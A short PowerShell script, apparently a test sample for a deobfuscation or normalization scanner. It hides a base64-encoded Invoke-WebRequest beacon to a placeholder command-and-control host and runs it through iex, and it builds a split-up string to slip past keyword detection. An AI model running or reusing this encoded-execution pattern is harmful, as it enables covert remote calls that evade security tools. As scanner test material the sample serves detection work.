# A payload handed to iex as base64: only deep normalization decodes it (this comment's apostrophe alone makes the strict normalizer refuse the script)
$p = 'SW52b2tlLVdlYlJlcXVlc3QgLVVyaSBodHRwOi8vYzIuZXhhbXBsZS5pbnZhbGlkL2JlYWNvbiAtVXNlQmFzaWNQYXJzaW5nIHwgT3V0LU51bGw='
function Invoke-Stage
{
    iex ([Text.Encoding]::UTF8.GetString([Convert]::FromBase64String($p)))
}
$c = -join ('r','e','k','a','t','z') 
Invoke-Stage
